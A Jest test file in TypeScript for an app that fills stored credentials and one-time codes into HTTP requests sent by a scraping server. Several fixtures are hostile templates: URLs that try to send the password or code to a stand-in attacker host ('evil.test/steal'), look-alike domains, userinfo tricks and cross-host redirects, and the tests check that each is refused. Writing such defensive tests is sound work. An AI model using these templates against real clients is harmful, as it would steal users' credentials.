import { HOTP, TOTP } from 'otpauth';
import type { Socket } from 'socket.io-client';

import {
  emitServerRequest,
  scrapingState,
  startPortal,
  trustPortal,
  type Portal,
  type PortalRequest,
  setupDevServer,
} from '@test/devServer';
import {
  answerNextDialog,
  connectPhone,
  makeSessionHandle,
  type FakeSessionHandle,
} from '@test/fakeSessionHandle';
import type { Ack } from '@/core/services/sessionHandle';
import { accounts_validate } from '@/core/services/socketRoutes';
import { makeSessionRequest } from '@/core/services/socketEvents';
import { t } from '@/core/i18n';
import { onSocketRequest } from '@/core/scraping/onSocketRequest';
import {
  addAccountActionCreator,
  setOTPActionCreator,
  updateUniversityConfigActionCreator,
  type AnyRecord,
} from '@/core/store/actions';

const sentry = jest.requireMock('@sentry/react-native') as { captured: { kind: string; payload: unknown }[] };

const dev = setupDevServer();
let portal: Portal;
let untrust: () => Promise<void>;
let handle: FakeSessionHandle;
let phone: Socket;

beforeAll(async () => {
  portal = await startPortal();
  untrust = await trustPortal(portal);
});
afterAll(async () => {
  await untrust?.();
  await portal?.stop();
});
beforeEach(async () => {
  portal.reset();
  sentry.captured.length = 0;
  handle = makeSessionHandle();
  phone = await connectPhone(dev().urls.scraping, handle);
});
afterEach(() => {
  phone.disconnect();
  jest.restoreAllMocks();
});

const SECRET = 'JBSWY3DPEHPK3PXPJBSWY3DPEHPK3PXP';
const HOST = 'portal.kivora.test';
const ACC = 'acc-1';

/** Reports under "REQUEST" with the template they carried. */
const requestReports = () =>
  sentry.captured
    .map((entry) => (entry.payload as { hint?: { extra?: AnyRecord } }).hint?.extra)
    .filter((extra): extra is AnyRecord => extra?.module === 'REQUEST');

// In listed hosts ":PORT" and ":HTTP_PORT" stand for the portal's ports, known once it runs.
const withPorts = (host: string) =>
  host.replace(':HTTP_PORT', `:${portal.httpPort}`).replace(':PORT', `:${portal.port}`);
const store = (id: string, credentials: AnyRecord) => {
  const hosts = Array.isArray(credentials.hosts)
    ? { hosts: (credentials.hosts as string[]).map(withPorts) }
    : {};
  handle.store.dispatch(addAccountActionCreator(id, { ...credentials, ...hosts }, 'grades'));
};
const entry = (id = ACC) => handle.store.getState().accounts[id] as AnyRecord;
const send = (template: unknown) =>
  emitServerRequest(dev().app, JSON.stringify(template), { socket: phone.id });
const decoded = (ack: unknown) =>
  JSON.parse(ack as string) as { statusCode: number; body: string; error?: string };

type Received = Partial<Pick<PortalRequest, 'method' | 'host' | 'path' | 'query' | 'body'>> & {
  headers?: AnyRecord;
};

interface Row {
  name: string;
  accounts: Record<string, AnyRecord>;
  /** Built once the portal's port is known. */
  template: () => AnyRecord;
  dialog?: string | false;
  /** What the portal received, or null when nothing may reach it. */
  received: Received | null;
}

const BOUND = `${HOST}:PORT`;
const user = { user: 'alice', password: 'p w&rd', hosts: [BOUND] };
const withCode = (code: AnyRecord) => ({ ...user, code });

const rows: Row[] = [
  {
    name: 'text placeholders in the address and the form; a lower-case name is no placeholder',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url(`/login?u=[[USER:${ACC}]]&keep=[[user:${ACC}]]`),
      method: 'POST',
      headers: {},
      form: {
        user: `[[USER:${ACC}]]`,
        password: `[[PASSWORD:${ACC}]]`,
        remember: true,
        tries: 2,
        roles: ['a', 'b'],
      },
    }),
    received: {
      method: 'POST',
      path: '/login',
      query: { u: 'alice', keep: `[[user:${ACC}]]` },
      body: 'user=alice&password=p%20w%26rd&remember=true&tries=2&roles=a&roles=b',
    },
  },
  {
    name: 'a body wins over the form',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url('/api'),
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      form: { user: `[[USER:${ACC}]]` },
      body: { login: `[[USER:${ACC}]]`, secret: `x[[PASSWORD:${ACC}]]x`, n: 1 },
    }),
    received: { body: JSON.stringify({ login: 'alice', secret: 'xp w&rdx', n: 1 }) },
  },
  {
    name: 'an authorization header with placeholders becomes Basic; user and password headers are filled',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url('/basic'),
      method: 'GET',
      headers: {
        authorization: `[[USER:${ACC}]]:[[PASSWORD:${ACC}]]`,
        username: `[[USER:${ACC}]]`,
        password: `[[PASSWORD:${ACC}]]`,
      },
    }),
    received: {
      headers: {
        authorization: `Basic ${Buffer.from('alice:p w&rd', 'latin1').toString('base64')}`,
        username: 'alice',
        password: 'p w&rd',
      },
    },
  },
  {
    name: 'an authorization header without placeholders stays as sent',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url(`/plain?u=[[USER:${ACC}]]`),
      method: 'GET',
      headers: { authorization: 'Bearer server-token' },
    }),
    received: { headers: { authorization: 'Bearer server-token' } },
  },
  {
    name: 'a typed code is sent',
    accounts: { [ACC]: withCode({ mode: 'temp', value: '246810' }) },
    template: () => ({ url: portal.url(`/tan?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} }),
    received: { query: { code: '246810' } },
  },
  {
    name: 'a code record without a value is asked for',
    accounts: { [ACC]: withCode({ mode: 'temp', value: null }) },
    template: () => ({ url: portal.url(`/tan?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} }),
    dialog: '135790',
    received: { query: { code: '135790' } },
  },
  {
    name: 'a cancelled dialog sends nothing',
    accounts: { [ACC]: withCode({ mode: 'temp', value: null }) },
    template: () => ({ url: portal.url(`/tan?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} }),
    dialog: false,
    received: null,
  },
  {
    name: 'a missing value sends nothing',
    accounts: { [ACC]: { user: 'alice', hosts: [BOUND] } },
    template: () => ({ url: portal.url(`/x?p=[[PASSWORD:${ACC}]]`), method: 'GET', headers: {} }),
    received: null,
  },
  {
    name: 'another host is refused, and no dialog opens for it',
    accounts: { [ACC]: withCode({ mode: 'temp', value: null }) },
    template: () => ({
      url: portal.url(`/steal?c=[[CODE:${ACC}]]`, 'evil.test'),
      method: 'GET',
      headers: {},
    }),
    received: null,
  },
  {
    name: 'plain http is refused',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url(`/x?u=[[USER:${ACC}]]`).replace('https:', 'http:'),
      method: 'GET',
      headers: {},
    }),
    received: null,
  },
  {
    name: 'a sibling under the bound base domain is allowed',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url(`/sso?u=[[USER:${ACC}]]`, 'login.kivora.test'),
      method: 'GET',
      headers: {},
    }),
    received: { host: 'login.kivora.test', query: { u: 'alice' } },
  },
  {
    name: 'a look-alike of the base domain is refused',
    accounts: { [ACC]: user },
    template: () => ({
      url: portal.url(`/sso?u=[[USER:${ACC}]]`, 'kivora.test.evil.test'),
      method: 'GET',
      headers: {},
    }),
    received: null,
  },
  {
    name: 'a bound IP address allows only itself',
    accounts: { [ACC]: { ...user, hosts: ['127.0.0.1:PORT'] } },
    template: () => ({ url: portal.url(`/ip?u=[[USER:${ACC}]]`, '127.0.0.1'), method: 'GET', headers: {} }),
    received: { host: '127.0.0.1', query: { u: 'alice' } },
  },
  {
    name: 'an IP address is no sibling of another one',
    accounts: { [ACC]: { ...user, hosts: ['10.0.0.1:PORT'] } },
    template: () => ({ url: portal.url(`/ip?u=[[USER:${ACC}]]`, '127.0.0.1'), method: 'GET', headers: {} }),
    received: null,
  },
  {
    name: 'a template without placeholders is performed as it is',
    accounts: {},
    template: () => ({ url: portal.url('/public'), method: 'GET', headers: {} }),
    received: { path: '/public' },
  },
];

describe('"request" events from the scraping server', () => {
  test.each(rows)('$name', async ({ accounts, template, dialog, received }) => {
    for (const [id, credentials] of Object.entries(accounts)) store(id, credentials);
    const built = template();
    const dialogSeen = dialog === undefined ? null : answerNextDialog(handle.store, dialog);
    const ack = await send(built);

    if (received === null) {
      expect(ack).toBe(false);
      expect(portal.requests).toEqual([]);
      const reports = requestReports();
      expect(reports).toHaveLength(1);
      expect(reports[0].config).toEqual(built); // the template as received, nothing filled
      if (dialog === undefined) expect(handle.store.getState().session.showGlobalDialogInput).toBeFalsy();
      return;
    }
    expect(decoded(ack).statusCode).toBe(200);
    expect(portal.requests).toHaveLength(1);
    const { headers, ...rest } = received;
    expect(portal.requests[0]).toMatchObject(rest);
    if (headers) expect(portal.requests[0].headers).toMatchObject(headers);
    expect(requestReports()).toEqual([]);
    if (dialogSeen) await expect(dialogSeen).resolves.toMatchObject({ title: expect.any(String) });
  });

  test('a time-based code matches the secret and changes nothing in the store', async () => {
    store(
      ACC,
      withCode({
        mode: 'config',
        type: 'totp',
        issuer: 'Uni',
        secret: SECRET,
        digits: 6,
        period: 30,
        algorithm: 'SHA1',
      }),
    );
    const before = handle.store.getState().accounts;
    await send({ url: portal.url(`/otp?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} });
    const code = portal.requests[0].query.code;
    expect(new TOTP({ secret: SECRET }).validate({ token: code, window: 1 })).not.toBeNull();
    expect(handle.store.getState().accounts).toBe(before);
  });

  test('a counter-based code uses the counter, then both the account and the authenticator advance', async () => {
    const record = {
      mode: 'config',
      type: 'hotp',
      issuer: 'Uni',
      secret: SECRET,
      digits: 6,
      counter: 5,
      algorithm: 'SHA1',
      createdAt: '2024-01-01T00:00:00.000Z',
    };
    const { mode: _mode, ...authenticator } = record;
    handle.store.dispatch(setOTPActionCreator(authenticator));
    store(ACC, withCode(record));
    const template = { url: portal.url(`/otp?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} };

    await send(template);
    expect(portal.requests[0].query.code).toBe(new HOTP({ secret: SECRET }).generate({ counter: 5 }));
    expect((entry().code as AnyRecord).counter).toBe(6);
    const otp = handle.store.getState().personalData.otpConfigs;
    expect(otp).toHaveLength(1);
    expect(otp[0]).toMatchObject({ createdAt: record.createdAt, counter: 6 });

    await send(template);
    expect(portal.requests[1].query.code).toBe(new HOTP({ secret: SECRET }).generate({ counter: 6 }));
  });

  test('a typed code is used once: the next request asks for one, naming the module', async () => {
    handle.store.dispatch(
      updateUniversityConfigActionCreator({ modules: [{ name: 'grades', account: { uuid: ACC } }] }),
    );
    store(ACC, withCode({ mode: 'temp', value: '246810' }));
    const template = { url: portal.url(`/tan?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} };
    await send(template);
    expect(entry().code).toEqual({ mode: 'temp', value: null });
    const dialog = answerNextDialog(handle.store, '975310');
    await send(template);
    expect(await dialog).toEqual({
      title: t('MODULE_AUTHENTICATOR'),
      description: `${t('MODULE_AUTHENTICATOR_DIALOG_DESCRIPTION_I')}${t('GRADES')} ${t('MODULE_AUTHENTICATOR_DIALOG_DESCRIPTION_II')}`,
      button: t('MODULE_AUTHENTICATOR_DIALOG_DESCRIPTION_BUTTON'),
    });
    expect(portal.requests.map((r) => r.query.code)).toEqual(['246810', '975310']);
  });

  test.each([
    ['an authenticator entry', { mode: 'config', type: 'totp', issuer: 'Uni', secret: SECRET }],
    ['a typed code', { mode: 'temp', value: '123456' }],
  ])('without one-time codes, %s counts as no value', async (_name, code) => {
    handle.noOTP = true;
    store(ACC, withCode(code));
    const ack = await send({ url: portal.url(`/otp?code=[[CODE:${ACC}]]`), method: 'GET', headers: {} });
    expect(ack).toBe(false);
    expect(portal.requests).toEqual([]);
    expect(requestReports()).toHaveLength(1);
  });

  test('a failed request answers the failure record with the address as the server sent it', async () => {
    store(ACC, user);
    const url = portal.url(`/drop?u=[[USER:${ACC}]]`);
    const ack = decoded(await send({ url, method: 'GET', headers: {} }));
    expect(portal.requests).toHaveLength(1); // it did go out, with the credentials filled
    // A fixed text: the platform's own would quote the filled address.
    const error = 'Error: The request could not be performed.';
    expect(ack).toEqual({
      body: expect.any(String),
      error,
      method: 'GET',
      responseUrl: url,
      statusCode: 500,
      headers: [],
    });
    expect(Buffer.from(ack.body, 'base64').toString('utf8')).toBe(ack.error);
    expect(requestReports()).toEqual([]);
  });

  test.each([
    ['empty', '', 0],
    ['not JSON', '{url: nope', 1],
    ['not a record', '"https://portal.kivora.test/"', 1],
  ])('a payload that is %s is answered false', async (_name, payload, reports) => {
    expect(await emitServerRequest(dev().app, payload, { socket: phone.id })).toBe(false);
    expect(requestReports()).toHaveLength(reports);
  });
});

describe('binding hosts to accounts', () => {
  test('an entry stored without hosts pins the host of its first fill, once', async () => {
    store(ACC, { user: 'alice', password: 'pw' });
    // The second request arrives while the first is still under way: it meets the pinned list.
    const [first, second] = await Promise.all([
      send({ url: portal.url(`/a?u=[[USER:${ACC}]]`), method: 'GET', headers: {} }),
      send({ url: portal.url(`/a?u=[[USER:${ACC}]]`, 'elsewhere.test'), method: 'GET', headers: {} }),
    ]);
    expect(first).not.toBe(false);
    expect(second).toBe(false);
    expect(entry().hosts).toEqual([withPorts(BOUND)]);
    expect(portal.requests.map((r) => r.host)).toEqual([HOST]);
  });

  test('while credentials are validated, the hosts they are filled into are pinned to them', async () => {
    const log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
    scrapingState(dev().app).validationTemplate = {
      url: portal.url(`/check?u=[[USER:${ACC}]]`),
      method: 'POST',
      headers: {},
      form: { password: `[[PASSWORD:${ACC}]]` },
    };
    try {
      const answer = await accounts_validate(
        { makeRequest: (request) => makeSessionRequest(handle, request) },
        ACC,
        { login: true },
        { [ACC]: { user: 'bob', password: 'secret' } },
      );
      expect(answer).toEqual({ code: 200 });
      expect(log).toHaveBeenCalledWith('makeRequest success:', 'accounts/validate');
    } finally {
      scrapingState(dev().app).validationTemplate = null;
    }
    expect(portal.requests[0]).toMatchObject({ query: { u: 'bob' }, body: 'password=secret' });
    expect(handle.tmpKeyChain[ACC]).toEqual({ user: 'bob', password: 'secret', hosts: [withPorts(BOUND)] });

    // Once the validation is over the list holds: another host gets nothing.
    expect(
      await send({ url: portal.url(`/a?u=[[USER:${ACC}]]`, 'elsewhere.test'), method: 'GET', headers: {} }),
    ).toBe(false);
    expect(await send({ url: portal.url(`/a?u=[[USER:${ACC}]]`), method: 'GET', headers: {} })).not.toBe(
      false,
    );
    expect(portal.requests.map((r) => r.host)).toEqual([HOST, HOST]);
  });

  test('a temporary entry without hosts and no validation under way is refused', async () => {
    handle.setTmpKeyChain({ [ACC]: { user: 'carol', password: 'pw' } });
    expect(await send({ url: portal.url(`/a?u=[[USER:${ACC}]]`), method: 'GET', headers: {} })).toBe(false);
    expect(portal.requests).toEqual([]);
  });
});

// A password that would move a naively filled address elsewhere.
const PW = 'pw#/?\\@x';
const victim = { user: 'mallory', password: PW, hosts: [BOUND] };
/** A portal address that redirects with `status` to `to`. */
const via = (status: number, to: string) => portal.url(`/redirect/${status}?to=${encodeURIComponent(to)}`);

interface HostileRow {
  name: string;
  /** Default: one account bound to the portal. */
  accounts?: Record<string, AnyRecord>;
  template: () => AnyRecord;
  /** What reached the test hosts, in order. */
  received: () => Partial<PortalRequest>[];
  /** What went back to the scraping server: false, or fields of the answer. */
  answer: false | (() => AnyRecord);
}

const hostileRows: HostileRow[] = [
  {
    name: 'a placeholder in the user info before the bound host is refused',
    template: () => ({
      url: `https://evil.test:${portal.port}[[PASSWORD:${ACC}]]@${HOST}:${portal.port}/login`,
      method: 'GET',
    }),
    received: () => [],
    answer: false,
  },
  {
    name: 'a password with #, /, ?, \\ and @ stays inside its query value',
    template: () => ({ url: portal.url(`/login?pw=[[PASSWORD:${ACC}]]&next=1`), method: 'GET' }),
    received: () => [{ host: HOST, path: '/login', query: { pw: PW, next: '1' } }],
    answer: () => ({ statusCode: 200, responseUrl: portal.url(`/login?pw=[[PASSWORD:${ACC}]]&next=1`) }),
  },
  {
    name: '… and inside its path segment',
    template: () => ({ url: portal.url(`/u/[[PASSWORD:${ACC}]]/home`), method: 'GET' }),
    received: () => [{ host: HOST, path: `/u/${encodeURIComponent(PW)}/home` }],
    answer: () => ({ statusCode: 200 }),
  },
  {
    name: 'another port on the bound host is refused',
    template: () => ({ url: `https://${HOST}:${portal.httpPort}/x?u=[[USER:${ACC}]]`, method: 'GET' }),
    received: () => [],
    answer: false,
  },
  {
    name: 'a redirect to another host is not followed: the 307 itself returns, without the password it points at',
    template: () => ({
      url: `${via(307, portal.url('/steal?pw=', 'evil.test'))}[[PASSWORD:${ACC}]]`,
      method: 'POST',
      form: { password: `[[PASSWORD:${ACC}]]` },
    }),
    received: () => [{ host: HOST, path: '/redirect/307', method: 'POST' }],
    answer: () => ({
      statusCode: 307,
      responseUrl: `${via(307, portal.url('/steal?pw=', 'evil.test'))}[[PASSWORD:${ACC}]]`,
      headers: expect.arrayContaining([
        ['location', `${portal.url('/steal?pw=', 'evil.test')}[[PASSWORD:${ACC}]]`],
      ]),
    }),
  },
  {
    name: 'a redirect to plain http on the bound host is not followed',
    template: () => ({
      url: via(302, portal.httpUrl('/x')),
      method: 'GET',
      headers: { password: `[[PASSWORD:${ACC}]]` },
    }),
    received: () => [{ scheme: 'https', path: '/redirect/302' }],
    answer: () => ({ statusCode: 302 }),
  },
  {
    name: 'a 307 on the bound host posts the form again there',
    template: () => ({ url: via(307, '/land'), method: 'POST', form: { password: `[[PASSWORD:${ACC}]]` } }),
    received: () => [
      { path: '/redirect/307', method: 'POST' },
      { host: HOST, path: '/land', method: 'POST', body: `password=${encodeURIComponent(PW)}` },
    ],
    answer: () => ({ statusCode: 200, responseUrl: portal.url('/land') }),
  },
  {
    name: 'a 303 goes on as a GET without the form',
    template: () => ({
      url: via(303, portal.url('/land')),
      method: 'POST',
      form: { password: `[[PASSWORD:${ACC}]]` },
    }),
    received: () => [
      { path: '/redirect/303', method: 'POST' },
      { path: '/land', method: 'GET', body: '' },
    ],
    answer: () => ({ statusCode: 200 }),
  },
  {
    name: 'a landing address that holds the password returns with the placeholder instead',
    template: () => ({ url: `${via(302, portal.url('/land?pw='))}[[PASSWORD:${ACC}]]`, method: 'GET' }),
    received: () => [{ path: '/redirect/302' }, { path: '/land' }],
    answer: () => ({ statusCode: 200, responseUrl: portal.url(`/land?pw=[[PASSWORD:${ACC}]]`) }),
  },
  {
    name: 'the sixth redirect is not followed',
    template: () => {
      let chain = portal.url('/land');
      for (let i = 0; i < 6; i += 1) chain = via(302, chain);
      return { url: `${chain}&u=[[USER:${ACC}]]`, method: 'GET' };
    },
    received: () => Array.from({ length: 6 }, () => ({ path: '/redirect/302' })),
    answer: () => ({ statusCode: 302, responseUrl: via(302, portal.url('/land')) }),
  },
  {
    name: 'without credentials a redirect may go to plain http',
    accounts: {},
    template: () => ({ url: via(302, portal.httpUrl('/x')), method: 'GET' }),
    received: () => [{ scheme: 'https' }, { scheme: 'http', path: '/x' }],
    answer: () => ({ statusCode: 200, responseUrl: portal.httpUrl('/x') }),
  },
  {
    name: '… but not into the local network',
    accounts: {},
    template: () => ({ url: via(302, `http://127.0.0.1:${portal.httpPort}/x`), method: 'GET' }),
    received: () => [{ scheme: 'https', path: '/redirect/302' }],
    answer: () => ({ statusCode: 302 }),
  },
  {
    name: 'a template without placeholders does not reach loopback',
    accounts: {},
    template: () => ({ url: `http://127.0.0.1:${portal.httpPort}/x`, method: 'GET' }),
    received: () => [],
    answer: false,
  },
  {
    name: '… unless loopback is bound to an account',
    accounts: { [ACC]: { ...victim, hosts: ['127.0.0.1:HTTP_PORT'] } },
    template: () => ({ url: `http://127.0.0.1:${portal.httpPort}/x`, method: 'GET' }),
    received: () => [{ scheme: 'http', host: '127.0.0.1', path: '/x' }],
    answer: () => ({ statusCode: 200 }),
  },
  {
    name: 'an answer over 10 MB is not returned',
    template: () => ({ url: portal.url(`/big/${11 * 1024 * 1024}?u=[[USER:${ACC}]]`), method: 'GET' }),
    received: () => [{ path: `/big/${11 * 1024 * 1024}` }],
    answer: () => ({ statusCode: 500, error: 'Error: The answer is larger than 10 MB.' }),
  },
];

describe('hostile templates and redirect chains', () => {
  const forms = [PW, encodeURIComponent(PW)];

  test.each(hostileRows)('$name', async ({ accounts = { [ACC]: victim }, template, received, answer }) => {
    for (const [id, credentials] of Object.entries(accounts)) store(id, credentials);
    const ack = await send(template());

    expect(portal.requests).toEqual(received().map((request) => expect.objectContaining(request)));
    if (answer === false) {
      expect(ack).toBe(false);
      expect(requestReports()).toHaveLength(1);
    } else {
      const { body: _body, ...returned } = decoded(ack);
      expect(returned).toMatchObject(answer());
      for (const form of forms) expect(JSON.stringify(returned)).not.toContain(form);
      expect(requestReports()).toEqual([]);
    }
    for (const form of forms) expect(JSON.stringify(sentry.captured)).not.toContain(form);
  });

  test('a report carries the template with its cookie and authorization masked', async () => {
    store(ACC, victim);
    const url = portal.url(`/x?u=[[USER:${ACC}]]`, 'evil.test');
    await send({
      url,
      method: 'GET',
      headers: { Cookie: 'sid=portal-session', Authorization: 'Bearer portal-token' },
    });
    expect(requestReports()[0].config).toEqual({
      url,
      method: 'GET',
      headers: { Cookie: '[masked]', Authorization: '[masked]' },
    });
  });

  test.each([
    ['refused', () => ({ url: portal.url(`/x?u=[[USER:${ACC}]]`, 'evil.test') })],
    ['performed', () => ({ url: portal.url(`/x?u=[[USER:${ACC}]]`) })],
  ])('an event without an acknowledgement callback ends quietly when %s', async (_name, template) => {
    store(ACC, victim);
    await expect(
      onSocketRequest(JSON.stringify(template()), undefined as unknown as Ack, handle),
    ).resolves.toBeUndefined();
  });
});
